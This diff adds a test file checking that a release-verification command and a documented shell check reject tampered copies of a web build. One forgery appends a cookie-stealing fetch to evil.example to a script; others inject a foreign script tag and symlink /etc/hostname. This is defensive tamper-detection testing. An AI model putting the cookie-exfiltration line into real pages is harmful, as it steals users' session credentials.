@@ -1,0 +1,211 @@
+// A pinned release cannot be forged: `npm run verify-release` and the shell check of
+// docs/release.md, run on a fresh build and on forged copies of it.
+import { spawnSync } from 'node:child_process';
+import { createHash } from 'node:crypto';
+import {
+  appendFileSync,
+  cpSync,
+  mkdtempSync,
+  readdirSync,
+  readFileSync,
+  rmSync,
+  symlinkSync,
+  writeFileSync,
+} from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { findExecutable, onPath } from '../../scripts/lib/find-executable';
+import { buildRelease, PROJECT_ROOT } from '../../scripts/lib/release-bundle';
+import {
+  buildIdOf,
+  RELEASE_MANIFEST,
+  type ReleaseManifest,
+  releaseFiles,
+} from '../../scripts/lib/release-manifest';
+
+let root = '';
+let dist = '';
+let pin = '';
+
+beforeAll(() => {
+  root = mkdtempSync(join(tmpdir(), 'verify-release-'));
+  dist = join(root, 'dist');
+  buildRelease(dist);
+  pin = readManifest(dist).buildId;
+}, 60_000);
+
+afterAll(() => {
+  if (root) rmSync(root, { recursive: true, force: true });
+});
+
+function readManifest(dir: string): ReleaseManifest {
+  return JSON.parse(readFileSync(join(dir, RELEASE_MANIFEST), 'utf8')) as ReleaseManifest;
+}
+
+function writeManifest(dir: string, manifest: ReleaseManifest): void {
+  writeFileSync(join(dir, RELEASE_MANIFEST), `${JSON.stringify(manifest, null, 2)}\n`);
+}
+
+const sha256 = (content: Buffer | string) => createHash('sha256').update(content).digest('hex');
+
+/** The manifest a forger writes for the files as they now are: their hashes, their build id. */
+function rewriteManifest(dir: string, drop: readonly string[] = []): void {
+  const files = releaseFiles(dir).filter((file) => !drop.includes(file.path));
+  writeManifest(dir, { ...readManifest(dir), files, buildId: buildIdOf(files) });
+}
+
+function script(dir: string, prefix: string): string {
+  const name = readdirSync(join(dir, 'assets')).find((file) => file.startsWith(prefix));
+  if (name === undefined) throw new Error(`no ${prefix} chunk`);
+  return join(dir, 'assets', name);
+}
+
+/** Each forgery: what it changes in a copy of the release, and a problem both checks name. */
+const FORGERIES: readonly {
+  readonly name: string;
+  readonly forge: (dir: string) => void;
+  readonly problem: RegExp;
+}[] = [
+  {
+    name: 'a changed script with its new hash written into the manifest',
+    forge: (dir) => {
+      appendFileSync(
+        script(dir, 'screen-core-'),
+        '\nfetch("https://evil.example/"+document.cookie)',
+      );
+      rewriteManifest(dir);
+    },
+    problem: /^build id of the files is [0-9a-f]{64}, pinned /m,
+  },
+  {
+    name: 'a foreign script in index.html, index.html dropped from the manifest',
+    forge: (dir) => {
+      const page = join(dir, 'index.html');
+      const html = readFileSync(page, 'utf8');
+      writeFileSync(page, html.replace('</head>', '<script src="./x.js"></script></head>'));
+      writeFileSync(join(dir, 'x.js'), 'alert(1)');
+      rewriteManifest(dir, ['index.html', 'x.js']);
+    },
+    problem: /^not in the manifest: index\.html$/m,
+  },
+  {
+    name: 'an extra file',
+    forge: (dir) => writeFileSync(join(dir, 'assets', 'extra.js'), 'alert(1)'),
+    problem: /^not in the manifest: assets\/extra\.js$/m,
+  },
+  {
+    name: 'a missing file',
+    forge: (dir) => rmSync(join(dir, 'images/common/sl_check_mark.png')),
+    problem: /^missing: images\/common\/sl_check_mark\.png$/m,
+  },
+  {
+    name: 'a link in place of a file',
+    forge: (dir) => symlinkSync('/etc/hostname', join(dir, 'assets', 'link.js')),
+    problem: /^not a plain file: assets\/link\.js$/m,
+  },
+  {
+    name: 'a manifest of another layout',
+    forge: (dir) =>
+      writeFileSync(
+        join(dir, RELEASE_MANIFEST),
+        JSON.stringify({ ...readManifest(dir), files: [null], entryPoints: 7 }),
+      ),
+    // The command says so; the shell check finds every file unlisted.
+    problem:
+      /^(?:release-manifest\.json does not have the layout of a manifest|not in the manifest: index\.html)$/m,
+  },
+  {
+    name: 'a manifest that claims a default endpoint the scripts lack',
+    forge: (dir) =>
+      writeManifest(dir, {
+        ...readManifest(dir),
+        defaultEndpoint: { builtIn: true, origin: 'https://api.store.example' },
+      }),
+    problem:
+      /^the manifest's default endpoint https:\/\/api\.store\.example is not in the scripts$/m,
+  },
+  {
+    name: "a manifest that claims another version than the page's",
+    forge: (dir) => writeManifest(dir, { ...readManifest(dir), version: '9.9.9' }),
+    problem: /^the manifest's version .*/m,
+  },
+];
+
+interface Run {
+  readonly status: number | null;
+  readonly output: string;
+}
+
+function runCommand(dir: string, id: string): Run {
+  const result = spawnSync(
+    process.execPath,
+    ['--import', 'tsx', join(PROJECT_ROOT, 'scripts/verify-release.ts'), dir, id],
+    { cwd: PROJECT_ROOT, encoding: 'utf8' },
+  );
+  return { status: result.status, output: `${result.stdout}${result.stderr}` };
+}
+
+/** The shell check as docs/release.md gives it. */
+function shellRecipe(): string {
+  const docs = readFileSync(join(PROJECT_ROOT, 'docs/release.md'), 'utf8');
+  const recipe = /```sh\n(#!\/bin\/sh\n# verify-store-assist\.sh[\s\S]*?)```/.exec(docs)?.[1];
+  if (recipe === undefined) throw new Error('docs/release.md has no verify-store-assist.sh');
+  return recipe;
+}
+
+const hasJq = findExecutable(undefined, () => onPath('jq')) !== undefined;
+if (!hasJq) {
+  console.log(
+    'jq not found: the shell check of docs/release.md is skipped (scripts/ensure-release-tools.ts installs it)',
+  );
+}
+
+function runRecipe(dir: string, id: string): Run {
+  const result = spawnSync('sh', ['-c', shellRecipe(), 'verify-store-assist.sh', dir, id], {
+    encoding: 'utf8',
+  });
+  return { status: result.status, output: `${result.stdout}${result.stderr}` };
+}
+
+const CHECKS = [
+  { check: 'npm run verify-release', key: 'command', run: runCommand, skip: false },
+  { check: 'the shell check', key: 'shell', run: runRecipe, skip: !hasJq },
+];
+
+describe.each(CHECKS)('$check', ({ key, run, skip }) => {
+  it.skipIf(skip)('passes the release it pinned with one summary line', () => {
+    const { status, output } = run(dist, pin);
+    expect(output.trim().split('\n')).toEqual([
+      expect.stringMatching(
+        new RegExp(`^store-assist \\d+\\.\\d+\\.\\d+.*\\(build ${pin}\\b.*\\b\\d+ files verified`),
+      ),
+    ]);
+    expect(status).toBe(0);
+  });
+
+  it.skipIf(skip).each(FORGERIES)('fails on $name', ({ name, forge, problem }) => {
+    const dir = join(root, `${key}-${FORGERIES.findIndex((each) => each.name === name)}`);
+    cpSync(dist, dir, { recursive: true, verbatimSymlinks: true });
+    forge(dir);
+    const { status, output } = run(dir, pin);
+    expect(output).toMatch(problem);
+    expect(status).toBe(1);
+  });
+
+  it.skipIf(skip)('fails against another pin', () => {
+    const { status, output } = run(dist, sha256('another release'));
+    expect(output).toMatch(/^build id of the files is [0-9a-f]{64}, pinned /m);
+    expect(status).toBe(1);
+  });
+});
+
+describe('the build id', () => {
+  it("is the SHA-256 of sha256sum's lines for every file but the manifest, sorted by path", () => {
+    const paths = releaseFiles(dist).map((file) => file.path);
+    const printed = spawnSync('sha256sum', paths, { cwd: dist, encoding: 'utf8' });
+    expect(printed.status).toBe(0);
+    expect(pin).toBe(sha256(printed.stdout));
+    expect(pin).toMatch(/^[0-9a-f]{64}$/);
+  });
+});
